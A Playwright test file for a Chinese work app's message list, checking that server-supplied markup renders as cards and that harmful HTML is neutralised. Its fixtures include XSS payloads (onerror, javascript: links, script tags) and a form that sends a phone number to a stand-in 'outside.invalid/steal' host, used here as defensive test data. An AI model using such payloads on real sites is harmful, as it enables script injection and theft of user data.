import { expect, type Page } from '@playwright/test';
import { demoToken, openRoute, returningUser, shot, shotDialog } from './screens';
import { test } from './world';

const card = (attributes: string, header = '', body = '正文') =>
  `<message${attributes}><message-header title="标题" subtitle="副标题">${header}</message-header><message-body>${body}</message-body></message>`;

/** An address outside the app: nothing may fetch it or send the app window there. */
const outside = 'http://outside.invalid';

/** Server markups and what each must draw, one message each. */
const messages: { id: string; time: string; content: string; detail?: string; title?: string }[] = [
  {
    id: 'content-label',
    time: '09:00',
    content: card('', '<message-action api="/x" method="post">同意</message-action>'),
  },
  {
    id: 'text-label',
    time: '09:00',
    content: card('', '<message-action api="/x" method="post" text="同意"></message-action>'),
  },
  {
    id: 'colours',
    time: '09:00',
    content: card(
      '',
      '<message-action color="#F80">橙</message-action><message-action color="red">红</message-action><message-action>默认</message-action>',
    ),
  },
  {
    id: 'detail',
    time: '10:00',
    content: card(' detail="TRUE" appurl="/work/worker_team"'),
    title: '记工详情',
    detail: '<p>加班<b>2</b>小时</p>',
  },
  { id: 'plain', time: '10:00', content: '<p>班组<b>通知</b></p>' },
  {
    id: 'nested',
    time: '11:00',
    content: card(
      '',
      '',
      `外文${card('', '<message-action api="/x">内层</message-action>', '内文')}`,
    ),
  },
  {
    id: 'unclosed',
    time: '11:00',
    content: '</div></div><b>未闭合<svg><linearGradient id="g"></linearGradient></svg>',
  },
  {
    id: 'inert',
    time: '11:00',
    content: card(
      '',
      '<message-action api="//h/x" method="post">外站</message-action>',
      '<img src="x" onerror="window.__hit=1"><a href="javascript:window.__hit=2">链接</a><script>window.__hit=3</script>',
    ),
  },
];

/** A message whose markup would restyle the page, fetch outside and send the window away. */
const hostileMessages: typeof messages = [
  {
    id: 'hostile',
    time: '12:00',
    content: card(
      ' detail="true"',
      '',
      `<style>.message-card{display:none!important}body{background:url(${outside}/bg.png)}</style>` +
        `<form action="${outside}/steal" method="get"><input name="phone" value="13800000000">` +
        '<button type="submit">领取</button></form>' +
        '<span style="position:fixed;inset:0;background:red" class="message-card">盖住</span>正文尾',
    ),
    title: '恶意详情',
    detail: `<style>*{display:none}</style><form action="${outside}/d"><button>提交</button></form><p>详情文字</p>`,
  },
];

async function openList(page: Page, token: string, list = messages): Promise<void> {
  await page.route('**/app/messageHead/findMessageList**', (route) => {
    const pageNum = new URL(route.request().url()).searchParams.get('pageNum');
    const page1 = pageNum === '1' ? list : [];
    return route.fulfill({
      json: { code: 200, success: true, msg: '', data: { page: { list: page1 } } },
    });
  });
  await returningUser(page, token);
  await page.goto('/');
  await openRoute(page, '/work/message/message_list_view?type=9&title=markup');
  await expect(page.locator(`[data-message-id="${list[0]!.id}"]`)).toBeVisible();
}

test('server markup becomes cards with buttons, links and inert HTML', async ({
  page,
  request,
}) => {
  await openList(page, await demoToken(request));
  const message = (id: string) => page.locator(`[data-message-id="${id}"]`);
  for (const id of ['content-label', 'text-label']) {
    await expect(message(id).getByRole('button', { name: '同意' })).toBeVisible();
  }
  const colour = (name: string) =>
    message('colours')
      .getByRole('button', { name })
      .evaluate((b) => getComputedStyle(b).color);
  expect(await colour('橙')).toBe('rgb(255, 136, 0)');
  expect(await colour('红')).toBe('rgb(0, 0, 0)');
  expect(await colour('默认')).toBe('rgb(255, 183, 0)');
  // Equal times share one chip.
  await expect(page.locator('.message-time')).toHaveText(['09:00', '10:00', '11:00']);
  await expect(message('plain').locator('.message-card')).toHaveCount(0);
  await expect(message('plain').locator('b')).toHaveText('通知');
  await expect(message('nested').locator('.message-card')).toHaveCount(1);
  await expect(message('nested').getByRole('button', { name: '内层' })).toHaveCount(0);
  await expect(message('nested')).toContainText('内文');
  // Each message is read on its own: its stray and unclosed tags stay inside it.
  await expect(message('unclosed')).toHaveText('未闭合');
  await expect(message('inert').locator('b')).toHaveCount(0);
  await expect(message('unclosed').locator('svg')).toHaveCount(0);
  await shot(page, 'markup-01-cards');

  await message('inert').scrollIntoViewIfNeeded();
  const sent: string[] = [];
  page.on('request', (r) => sent.push(r.url()));
  await message('inert').getByRole('button', { name: '外站' }).click();
  await page.waitForTimeout(300);
  expect(sent.filter((url) => url.includes('/h/x'))).toEqual([]);
  await message('inert').locator('a').click();
  expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined();
  await expect(message('inert').locator('img')).not.toHaveAttribute('onerror');

  await expect(message('detail').getByText('详情')).toBeVisible();
  await message('detail').locator('.message-card').click();
  await expect(page.getByText('记工详情')).toBeVisible();
  await expect(page.getByText('小时')).toBeVisible();
  await shotDialog(page, 'markup-02-detail');
});

test('no style, form or control of a message survives, and the page stays', async ({
  page,
  request,
}) => {
  const fetched: string[] = [];
  page.on('request', (r) => {
    if (r.url().startsWith(outside)) fetched.push(r.url());
  });
  await openList(page, await demoToken(request), hostileMessages);
  const start = page.url();
  const hostile = page.locator('[data-message-id="hostile"]');
  await expect(hostile).toContainText('正文尾');
  const contents = page.locator('[data-message-id]');
  for (const tag of ['style', 'form', 'input', 'button:not(.message-action)', '[style*="fixed"]']) {
    await expect(contents.locator(tag)).toHaveCount(0);
  }
  // Every card still shows, and only the app's own cards carry its classes.
  for (const card of await page.locator('.message-card').all()) await expect(card).toBeVisible();
  await expect(hostile.locator('.message-card')).toHaveCount(1);
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundImage)).toBe('none');
  await shot(page, 'markup-03-hostile');

  await hostile.getByText('正文尾').click();
  await expect(page.getByText('恶意详情')).toBeVisible();
  await expect(page.getByText('详情文字')).toBeVisible();
  const detail = page.locator('.message-detail');
  for (const tag of ['style', 'form', 'button:not([aria-label="关闭"])']) {
    await expect(detail.locator(tag)).toHaveCount(0);
  }
  await shotDialog(page, 'markup-04-hostile-detail');
  await page.waitForTimeout(300);
  expect(page.url()).toBe(start);
  expect(fetched).toEqual([]);
});
